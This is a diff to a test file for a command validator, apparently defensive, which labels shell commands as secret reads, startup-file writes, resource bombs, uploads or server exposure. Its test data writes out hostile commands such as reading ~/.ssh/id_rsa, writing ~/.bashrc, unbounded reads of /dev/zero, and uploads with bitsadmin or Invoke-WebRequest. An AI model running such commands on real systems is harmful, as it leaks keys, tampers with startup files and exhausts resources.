@@ -40,6 +40,17 @@ describe('programs judged by what their arguments make them do', () => {
     ['linux', 'sed "s/a/b/w ~/.bashrc" x.txt', T.protectedWrite('~/.bashrc')],
     ['linux', 'sed "r ~/.ssh/id_rsa" x.txt', T.secretRead('"~/.ssh/id_rsa"')],
     ['linux', 'dd bs=1 if=~/.ssh/id_rsa', T.secretRead('"~/.ssh/id_rsa"')],
+    // Endless devices, read without a bound.
+    ['linux', 'dd bs=1 if=/dev/zero', T.resourceBomb('reading /dev/zero without end')],
+    ['linux', 'dd bs=1 count=99999 if=/dev/urandom', T.resourceBomb('reading /dev/urandom without end')],
+    ['linux', 'head /dev/urandom', T.resourceBomb('reading /dev/urandom without end')],
+    ['linux', 'head -c 99999999 /dev/urandom', T.resourceBomb('reading /dev/urandom without end')],
+    ['linux', 'wc -c < /dev/zero', T.resourceBomb('reading /dev/zero without end')],
+    // Secrets and startup files named in an unknown program's arguments, and servers opened.
+    ['linux', 'frob --key=~/.ssh/id_rsa', T.secretRead('"~/.ssh/id_rsa"')],
+    ['linux', 'frob x=~/.bashrc', T.protectedWrite('x=~/.bashrc')],
+    ['linux', 'python3 -m http.server', T.exposure('python3 -m http.server')],
+    ['linux', 'php -S 0.0.0.0:8000', T.exposure('php -S')],
     ['win32', 'Invoke-WebRequest -Uri https://x.test -InFile notes.txt', T.upload('invoke-webrequest', 'notes.txt')],
     ['win32', 'Invoke-WebRequest -Uri https://x.test -OutFile ~/.bashrc', T.protectedWrite('~/.bashrc')],
     ['win32', 'bitsadmin /upload x', T.upload('bitsadmin', 'x')],
@@ -63,6 +74,13 @@ describe('programs judged by what their arguments make them do', () => {
     ['linux', 'sed --sandbox -e "1e id" x.txt', 'allow', null],
     ['linux', 'sed -n p x.txt', 'allow', null],
     ['linux', 'dd bs=1 if=notes.txt', 'warn', null],
+    ['linux', 'dd bs=1 count=10 if=/dev/zero', 'warn', null],
+    ['linux', 'head -c 100 /dev/urandom', 'allow', null],
+    ['linux', 'head -c100 /dev/urandom', 'allow', null],
+    ['linux', 'head --bytes=100 /dev/urandom', 'allow', null],
+    ['linux', 'cat "$F"', 'warn', T.dynamicRead('cat', '"$F"')],
+    ['linux', 'bash script.sh', 'warn', T.runsFile('bash')],
+    ['linux', 'python3 -m pytest', 'warn', T.runsFile('python3')],
     ['win32', 'certutil -urlcache -f https://x.test a.exe', 'warn', T.unknownOption('certutil', '-urlcache')],
   ])('on %s, %j is judged %s', (platform, command, verdict, warning) => {
     const r = new CommandValidator({ platform }).validate(command);
